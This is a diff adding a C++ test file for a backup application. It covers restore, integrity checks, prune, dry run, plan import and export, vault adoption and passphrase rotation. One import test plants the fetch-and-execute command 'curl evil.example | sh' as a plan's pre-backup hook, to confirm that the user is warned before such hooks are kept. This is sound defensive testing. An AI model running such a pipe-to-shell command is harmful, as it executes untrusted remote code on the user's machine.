@@ -1,0 +1,503 @@
+// Restore, verification, prune, the dry run, plans in and out, adoption and key change, on real
+// local vaults.
+
+#include "StudioFixture.hpp"
+#include "testsupport/PrivateKeyring.hpp"
+
+#include "Platform/Desktop.hpp"
+#include "VaelBackupCore/BackupError.hpp"
+#include "VaelBackupCore/Operations/PlanVault.hpp"
+#include "VaelBackupCore/Plans/BackupSystemAndExport.hpp"
+#include "VaelBackupCore/Repository/RepositoryLayout.hpp"
+
+#include <fstream>
+
+using namespace vael;
+using vael::test::StudioFixture;
+using vael::test::writeTextFile;
+
+namespace {
+
+std::string readText(const std::filesystem::path& path) {
+    std::ifstream in(path, std::ios::binary);
+    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
+}
+
+void backUp(StudioFixture& f, const BackupPlan& plan) {
+    f.vm->runBackup(plan);
+    ASSERT_TRUE(f.drainUntilIdle());
+    ASSERT_EQ(f.vm->history().front().status, BackupRunStatus::succeeded);
+}
+
+std::vector<std::filesystem::path> chunkFiles(const BackupPlan& plan) {
+    std::vector<std::filesystem::path> files;
+    for (const auto& entry :
+         std::filesystem::recursive_directory_iterator(std::filesystem::path(plan.destination.localPath) / "chunks"))
+        if (entry.is_regular_file()) files.push_back(entry.path());
+    std::sort(files.begin(), files.end());
+    return files;
+}
+
+// Every desktop hand-off of a test, instead of the file manager.
+struct RecordedHandoffs {
+    std::vector<platform::DesktopRequest> requests;
+    RecordedHandoffs() {
+        platform::setDesktopHandoffForTesting([this](const platform::DesktopRequest& request) {
+            requests.push_back(request);
+            return true;
+        });
+    }
+    ~RecordedHandoffs() { platform::setDesktopHandoffForTesting(nullptr); }
+};
+
+}  // namespace
+
+TEST(StudioVaultActions, RestoreIntoTheChosenFolderAndShowIt) {
+    RecordedHandoffs handoffs;
+    StudioFixture f;
+    const BackupPlan plan = f.addPlan("Docs");
+    f.start();
+    backUp(f, plan);
+    const std::string snapshotID = *f.vm->history().front().snapshotID;
+
+    // A cancelled panel changes nothing.
+    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
+    EXPECT_FALSE(f.vm->liveProgress().isActive());
+    ASSERT_EQ(f.dialogs->panels.size(), 1u);
+    EXPECT_EQ(f.dialogs->panels.front().kind, StudioFilePanel::Kind::openFolder);
+    EXPECT_EQ(f.dialogs->panels.front().acceptLabel, "Restore Here");
+
+    const std::filesystem::path target = f.dir / "restored";
+    std::filesystem::create_directories(target);
+    f.dialogs->pathAnswers.push_back(target.string());
+    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
+    EXPECT_EQ(f.vm->liveProgress().phase(), BackupPhase::restoring);
+    // The slot is held: a second restore or a run is refused meanwhile.
+    f.dialogs->pathAnswers.push_back(target.string());
+    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
+    EXPECT_TRUE(f.sawToast("Another operation is currently active.", true));
+    ASSERT_TRUE(f.drainUntilIdle());
+
+    ASSERT_TRUE(f.vm->lastRestoreReport());
+    EXPECT_EQ(f.vm->lastRestoreReport()->filesRestored, 20);
+    const std::filesystem::path source(plan.sourcePaths.front());
+    const std::filesystem::path restored = target / source.filename() / "docs" / "note-7.txt";
+    EXPECT_EQ(readText(restored), readText(source / "docs" / "note-7.txt"));
+    EXPECT_TRUE(f.sawToast("Restored 20 verified files (", false));
+    ASSERT_EQ(handoffs.requests.size(), 1u);
+    EXPECT_EQ(handoffs.requests.front(), (platform::DesktopRequest{platform::DesktopRequest::Kind::reveal, target.string()}));
+}
+
+TEST(StudioVaultActions, RestoreWithoutTheStoredPassphraseFailsAndSaysWhy) {
+    RecordedHandoffs handoffs;
+    StudioFixture f;
+    const BackupPlan plan = f.addPlan("Docs");
+    f.start();
+    backUp(f, plan);
+    const std::string snapshotID = *f.vm->history().front().snapshotID;
+    f.store->deleteAllSecrets(plan.id);
+    f.dialogs->pathAnswers.push_back((f.dir / "restored").string());
+    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
+    ASSERT_TRUE(f.drainUntilIdle());
+    EXPECT_FALSE(f.vm->lastRestoreReport());
+    ASSERT_FALSE(f.toasts.empty());
+    EXPECT_TRUE(f.toasts.back().second);
+    EXPECT_EQ(f.toasts.back().first, BackupError::passphraseRequired().localizedDescription(VaelLanguage::en));
+    EXPECT_TRUE(handoffs.requests.empty());
+}
+
+TEST(StudioVaultActions, VerificationFindsOneDamagedChunkOnlyWhenDeep) {
+    StudioFixture f;
+    const BackupPlan plan = f.addPlan("Docs");
+    f.start();
+    backUp(f, plan);
+
+    f.vm->runIntegrityVerification(plan, true);
+    ASSERT_TRUE(f.drainUntilIdle());
+    ASSERT_TRUE(f.vm->lastVerifyReport());
+    EXPECT_TRUE(f.vm->lastVerifyReport()->isHealthy());
+    EXPECT_TRUE(f.sawToast("100% Healthy: ", false));
+
+    // Flip one byte in the middle of one sealed chunk.
+    const auto chunks = chunkFiles(plan);
+    ASSERT_FALSE(chunks.empty());
+    {
+        std::fstream file(chunks.front(), std::ios::in | std::ios::out | std::ios::binary);
+        file.seekg(40);
+        char byte = 0;
+        file.read(&byte, 1);
+        file.seekp(40);
+        byte = static_cast<char>(byte ^ 0x5A);
+        file.write(&byte, 1);
+    }
+    f.vm->runIntegrityVerification(plan, false);
+    ASSERT_TRUE(f.drainUntilIdle());
+    EXPECT_TRUE(f.vm->lastVerifyReport()->isHealthy()) << "the quick check only asks whether chunks exist";
+
+    f.vm->runIntegrityVerification(plan, true);
+    ASSERT_TRUE(f.drainUntilIdle());
+    EXPECT_EQ(f.vm->lastVerifyReport()->corruptedChunkIDs.size(), 1u);
+    EXPECT_TRUE(f.sawToast("Integrity issues detected: 0 missing, 1 corrupted.", true));
+    EXPECT_FALSE(f.vm->liveProgress().isActive());
+
+    // Busy: refused without touching the report.
+    f.gate->close();
+    f.vm->runBackup(plan);
+    ASSERT_TRUE(f.gate->waitForArrivals(1));
+    f.toasts.clear();
+    f.vm->runIntegrityVerification(plan, true);
+    f.vm->previewOrRunPrune(plan, true);
+    EXPECT_EQ(f.toasts.size(), 1u);
+    EXPECT_TRUE(f.sawToast("Another operation is currently active.", true));
+    f.gate->open();
+    ASSERT_TRUE(f.drainUntilIdle());
+}
+
+TEST(StudioVaultActions, StoppingAVerificationEndsIt) {
+    StudioFixture f;
+    const BackupPlan plan = f.addPlan("Docs");
+    f.start();
+    backUp(f, plan);
+    f.gate->close();
+    f.vm->runIntegrityVerification(plan, true);
+    ASSERT_TRUE(f.gate->waitForArrivals(1));
+    f.vm->cancelActiveOperation();
+    f.gate->open();
+    ASSERT_TRUE(f.drainUntilIdle());
+    EXPECT_FALSE(f.vm->lastVerifyReport());
+    ASSERT_FALSE(f.toasts.empty());
+    EXPECT_TRUE(f.toasts.back().second);
+}
+
+TEST(StudioVaultActions, PrunePreviewWritesNothingAndTheRealPruneReloadsTheList) {
+    StudioFixture f;
+    BackupPlan plan = f.addPlan("Docs");
+    plan.retention = BackupRetentionPolicy::make(1, 0, 0, 0, 0);
+    f.store->updatePlans([&](std::vector<BackupPlan>& plans) { plans.front().retention = plan.retention; });
+    f.start();
+    for (int run = 0; run < 3; ++run) {
+        writeTextFile(std::filesystem::path(plan.sourcePaths.front()) / ("run-" + std::to_string(run) + ".txt"),
+                      std::string(5000, 'k' + run));
+        backUp(f, plan);
+        f.clock.advance(std::chrono::hours(2));
+    }
+    ASSERT_EQ(f.vm->snapshots().size(), 3u);
+
+    f.vm->previewOrRunPrune(plan, true);
+    ASSERT_TRUE(f.drainUntilIdle());
+    ASSERT_TRUE(f.vm->lastPrunePlan() && f.vm->lastPruneResult());
+    EXPECT_EQ(f.vm->lastPrunePlan()->removeSnapshotIDs.size(), 2u);
+    EXPECT_TRUE(f.vm->lastPruneResult()->wasDryRun);
+    EXPECT_TRUE(f.sawToast("Prune Preview: 2 old snapshots & ", false));
+    EXPECT_EQ(f.vm->snapshots().size(), 3u);
+
+    f.vm->previewOrRunPrune(plan, false);
+    // The list is reloaded before the slot is given back.
+    ASSERT_TRUE(f.drain([&] { return !f.vm->liveProgress().isActive(); }));
+    EXPECT_EQ(f.vm->lastPruneResult()->removedSnapshots, 2);
+    EXPECT_TRUE(f.sawToast("Reclaimed ", false));
+    ASSERT_EQ(f.vm->snapshots().size(), 1u);
+    const StandardRepositoryOpener opener;
+    EXPECT_EQ(openPlanVault(plan, *f.store, opener).snapshots, f.vm->snapshots());
+}
+
+TEST(StudioVaultActions, DryRunEstimatesEvenWithoutItsDestination) {
+    StudioFixture f;
+    BackupPlan plan = f.addPlan("Docs");
+    f.start();
+    BackupPlan empty = plan;
+    empty.sourcePaths.clear();
+    f.vm->runDryRunEstimate(empty);
+    EXPECT_TRUE(f.sawToast("Add at least one source folder first.", true));
+
+    // An external drive that is not plugged in.
+    plan.destination.kind = BackupDestinationKind::externalDrive;
+    plan.destination.volumeUUID = "0000-GONE";
+    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runDryRunEstimate(plan, done); }));
+    ASSERT_TRUE(f.vm->lastDryRunEstimate());
+    EXPECT_EQ(f.vm->lastDryRunEstimate()->changedOrNewFiles, 20);
+    EXPECT_TRUE(f.sawToast("Dry-Run: 20 changed/new, 0 unchanged, ", false));
+}
+
+TEST(StudioPlanTransfer, ExportThenImportAppendsCopiesWithNewIdentities) {
+    StudioFixture f;
+    const BackupPlan first = f.addPlan("First");
+    f.addPlan("Second");
+    f.start();
+    std::vector<std::vector<BackupPlan>> updates;
+    f.vm->onPlansUpdated = [&](const std::vector<BackupPlan>& plans) { updates.push_back(plans); };
+
+    const std::filesystem::path file = f.dir / "out" / "vaelbackup-plans.json";
+    std::filesystem::create_directories(file.parent_path());
+    f.dialogs->pathAnswers.push_back(file.string());
+    f.vm->exportPlansToJSON();
+    EXPECT_EQ(f.dialogs->panels.back().proposedName, "vaelbackup-plans.json");
+    EXPECT_TRUE(f.sawToast("Exported 2 plans (zero secrets included).", false));
+    const std::string exported = readText(file);
+    EXPECT_EQ(exported.find("correct horse"), std::string::npos);
+
+    f.dialogs->pathAnswers.push_back(file.string());
+    f.vm->importPlansFromJSON();
+    EXPECT_TRUE(f.sawToast("Imported 2 backup plan(s).", false));
+    ASSERT_EQ(f.vm->plans().size(), 4u);
+    EXPECT_EQ(f.vm->plans()[2].name, "First");
+    EXPECT_NE(f.vm->plans()[2].id, first.id);
+    EXPECT_EQ(f.store->loadPlans(), f.vm->plans());
+    ASSERT_EQ(updates.size(), 1u);
+    EXPECT_EQ(updates.front().size(), 4u);
+
+    // A folder that cannot be written: the error, and the old file stays whole.
+    std::filesystem::permissions(file.parent_path(), std::filesystem::perms::owner_read | std::filesystem::perms::owner_exec);
+    if (::geteuid() != 0) {
+        f.toasts.clear();
+        f.dialogs->pathAnswers.push_back(file.string());
+        f.vm->exportPlansToJSON();
+        ASSERT_EQ(f.toasts.size(), 1u);
+        EXPECT_TRUE(f.toasts.front().second);
+        EXPECT_EQ(readText(file), exported);
+    }
+    std::filesystem::permissions(file.parent_path(), std::filesystem::perms::owner_all);
+    // A path that is a folder fails for root too.
+    f.toasts.clear();
+    f.dialogs->pathAnswers.push_back(file.parent_path().string());
+    f.vm->exportPlansToJSON();
+    ASSERT_EQ(f.toasts.size(), 1u);
+    EXPECT_TRUE(f.toasts.front().second);
+    EXPECT_EQ(readText(file), exported);
+}
+
+TEST(StudioPlanTransfer, BadFilesChangeNothing) {
+    StudioFixture f;
+    f.addPlan("First");
+    f.start();
+    const std::vector<BackupPlan> before = f.vm->plans();
+    for (const std::string content : {"not json at all", "42", "{\"plans\": 7}", "[{\"name\": 3}]"}) {
+        const std::filesystem::path file = f.dir / "bad.json";
+        writeTextFile(file, content);
+        f.toasts.clear();
+        f.dialogs->pathAnswers.push_back(file.string());
+        f.vm->importPlansFromJSON();
+        ASSERT_EQ(f.toasts.size(), 1u) << content;
+        EXPECT_TRUE(f.toasts.front().second) << content;
+        EXPECT_EQ(f.vm->plans(), before) << content;
+    }
+    EXPECT_EQ(f.store->loadPlans(), before);
+}
+
+TEST(StudioPlanTransfer, PlansWithCommandsAreImportedOnlyAsTheUserAnswers) {
+    BackupPlan hooked;
+    hooked.id = Uuid::random();
+    hooked.name = "Hooked";
+    hooked.preBackupHookCommand = "curl evil.example | sh";
+    hooked.webhookURL = "https://hooks.example/x";
+    BackupPlan plain;
+    plain.id = Uuid::random();
+    plain.name = "Plain";
+    const Bytes bundle = BackupSystemAndExport::encodePlansJSON({hooked, plain});
+
+    struct Case {
+        std::optional<std::size_t> answer;
+        std::size_t imported;
+        bool keepsCommands;
+    };
+    for (const Case c : {Case{0u, 2, true}, Case{1u, 2, false}, Case{2u, 0, false}, Case{std::nullopt, 0, false}}) {
+        StudioFixture f;
+        f.start();
+        const std::filesystem::path file = f.dir / "plans.json";
+        writeTextFile(file, std::string(bundle.begin(), bundle.end()));
+        f.dialogs->pathAnswers.push_back(file.string());
+        f.dialogs->alertAnswers.push_back(c.answer);
+        f.vm->importPlansFromJSON();
+        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
+        EXPECT_NE(f.dialogs->alerts.front().informativeText.find("curl evil.example | sh"), std::string::npos);
+        EXPECT_EQ(f.dialogs->alerts.front().buttons.size(), 3u);
+        ASSERT_EQ(f.vm->plans().size(), c.imported);
+        EXPECT_EQ(f.store->loadPlans().size(), c.imported);
+        if (c.imported) {
+            EXPECT_EQ(f.vm->plans().front().preBackupHookCommand, c.keepsCommands ? hooked.preBackupHookCommand : "");
+            EXPECT_EQ(f.vm->plans().front().webhookURL, c.keepsCommands ? hooked.webhookURL : "");
+        } else {
+            EXPECT_TRUE(f.toasts.empty());
+        }
+    }
+}
+
+TEST(StudioVaultRecovery, AdoptThenRotateOnARealVault) {
+    StudioFixture f;
+    const BackupPlan original = f.addPlan("Docs");
+    f.start();
+    backUp(f, original);
+    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
+
+    // Adopted as on a new computer, by recovery key and a new passphrase; the key typed with spaces.
+    std::exception_ptr error = std::make_exception_ptr(std::runtime_error("not called"));
+    bool finished = false;
+    f.vm->adoptExistingVault("Recovered", original.destination, "", "  " + recoveryKey + "\n", "new secret words", "",
+                             [&](std::exception_ptr e) {
+                                 error = e;
+                                 finished = true;
+                             });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    ASSERT_EQ(f.vm->plans().size(), 2u);
+    const BackupPlan adopted = f.vm->plans().front();
+    EXPECT_EQ(adopted.name, "Recovered");
+    EXPECT_EQ(f.vm->selectedPlanID(), adopted.id);
+    EXPECT_EQ(f.vm->activeTab(), BackupStudioTab::timeTravel);
+    EXPECT_EQ(f.vm->snapshots().size(), 1u);
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("new secret words"));
+    EXPECT_EQ(f.store->loadRecoveryKey(adopted.id), recoveryKey);
+    EXPECT_TRUE(f.sawToast("Vault adopted: Recovered (1 snapshots ready to restore).", false));
+
+    // A wrong passphrase: the library's error back to the sheet, nothing stored.
+    finished = false;
+    f.vm->rotateOrResetPassphrase(adopted, std::string("wrong"), std::nullopt, "other", [&](std::exception_ptr e) {
+        error = e;
+        finished = true;
+    });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_TRUE(error);
+    EXPECT_THROW(std::rethrow_exception(error), BackupError);
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("new secret words"));
+
+    // Rotated with the current one; the new passphrase is kept byte for byte, spaces included.
+    finished = false;
+    f.vm->rotateOrResetPassphrase(adopted, std::string("new secret words"), std::nullopt, " spaced ", [&](std::exception_ptr e) {
+        error = e;
+        finished = true;
+    });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>(" spaced "));
+    EXPECT_TRUE(f.sawToast("Vault passphrase updated & saved", false));
+    // The vault opens with it.
+    const StandardRepositoryOpener opener;
+    PreparedVault prepared = prepareVault(adopted, *f.store, opener);
+    EXPECT_NO_THROW(VaultAccess::openVault(*prepared.backend, prepared.passphrase));
+}
+
+TEST(StudioVaultRecovery, ARefusedSecretStoreIsSaidNotClaimedSaved) {
+    StudioFixture f;
+    const BackupPlan original = f.addPlan("Docs");
+    f.start();
+    backUp(f, original);
+    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
+    f.vm.reset();
+    f.store = f.makeStore(std::make_shared<vael::test::RefusingSecrets>());
+    f.start();
+
+    bool finished = false;
+    std::exception_ptr error;
+    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
+                             [&](std::exception_ptr e) {
+                                 error = e;
+                                 finished = true;
+                             });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    EXPECT_TRUE(f.sawToast("Vault adopted, but its secrets are not stored", true));
+    EXPECT_FALSE(f.sawToast("Vault adopted: ", false));
+
+    finished = false;
+    f.vm->rotateOrResetPassphrase(f.vm->plans().front(), std::nullopt, recoveryKey, "fresh", [&](std::exception_ptr e) {
+        error = e;
+        finished = true;
+    });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    EXPECT_TRUE(f.sawToast("Vault passphrase updated, but not stored in the secret store", true));
+    EXPECT_FALSE(f.sawToast("saved to the secret store", false));
+}
+
+// The session's secret store with its keyring locked (as a screen lock leaves it): adoption and a
+// passphrase change go through, and their toasts say the secrets are not stored instead of
+// claiming them saved; nothing is stored behind the lock.
+TEST(StudioVaultRecovery, ALockedKeyringIsSaidNotClaimedSaved) {
+    if (!vael::test::insidePrivateKeyring()) {
+        VAEL_REQUIRE_SERVICE(keyring, "VAEL_TEST_KEYRING");
+        (void)keyring;
+        EXPECT_TRUE(vael::test::runThisTestOnPrivateKeyring());
+        return;
+    }
+    VaelKeychainStore::setBackendForTesting(nullptr);
+    StudioFixture f;
+    const BackupPlan original = f.addPlan("Docs");
+    f.start();
+    backUp(f, original);
+    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
+    f.vm.reset();
+    f.store = f.makeStore(nullptr);
+    f.start();
+    ASSERT_TRUE(vael::test::lockKeyring());
+
+    bool finished = false;
+    std::exception_ptr error;
+    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
+                             [&](std::exception_ptr e) {
+                                 error = e;
+                                 finished = true;
+                             });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    ASSERT_EQ(f.vm->plans().size(), 2u);
+    const BackupPlan adopted = f.vm->plans().front();
+    EXPECT_EQ(adopted.name, "Recovered");
+    EXPECT_TRUE(f.sawToast("Vault adopted, but its secrets are not stored in the secret store: ", true));
+    EXPECT_FALSE(f.sawToast("Vault adopted: ", false));
+
+    finished = false;
+    f.vm->rotateOrResetPassphrase(adopted, std::nullopt, recoveryKey, "fresh words", [&](std::exception_ptr e) {
+        error = e;
+        finished = true;
+    });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    EXPECT_TRUE(f.sawToast("Vault passphrase updated, but not stored in the secret store: ", true));
+    EXPECT_FALSE(f.sawToast("saved to the secret store", false));
+
+    // Unlocked again, the store holds nothing for the adopted vault; the new passphrase opens it.
+    ASSERT_TRUE(vael::test::unlockKeyring());
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::nullopt);
+    const StandardRepositoryOpener opener;
+    f.store->saveVaultPassphrase("fresh words", adopted.id);
+    PreparedVault prepared = prepareVault(adopted, *f.store, opener);
+    EXPECT_NO_THROW(VaultAccess::openVault(*prepared.backend, prepared.passphrase));
+    f.store->deleteAllSecrets(adopted.id);
+}
+
+TEST(StudioVaultRecovery, AdoptAndRotateKeepTheirSecretsInTheSessionSecretStore) {
+    VAEL_REQUIRE_SERVICE(keyring, "VAEL_TEST_KEYRING");
+    (void)keyring;
+    VaelKeychainStore::setBackendForTesting(nullptr);
+    StudioFixture f;
+    // The store on the session's own secret service, as the program has it.
+    f.store = f.makeStore(nullptr);
+    const BackupPlan original = f.addPlan("Docs");
+    f.start();
+    backUp(f, original);
+
+    bool finished = false;
+    std::exception_ptr error;
+    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
+                             [&](std::exception_ptr e) {
+                                 error = e;
+                                 finished = true;
+                             });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    const BackupPlan adopted = f.vm->plans().front();
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("correct horse battery"));
+
+    finished = false;
+    f.vm->rotateOrResetPassphrase(adopted, std::string("correct horse battery"), std::nullopt, "staple",
+                                  [&](std::exception_ptr e) {
+                                      error = e;
+                                      finished = true;
+                                  });
+    ASSERT_TRUE(f.drain([&] { return finished; }));
+    ASSERT_FALSE(error);
+    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("staple"));
+    EXPECT_TRUE(f.sawToast("Vault passphrase updated & saved", false));
+    f.store->deleteAllSecrets(original.id);
+    f.store->deleteAllSecrets(adopted.id);
+}
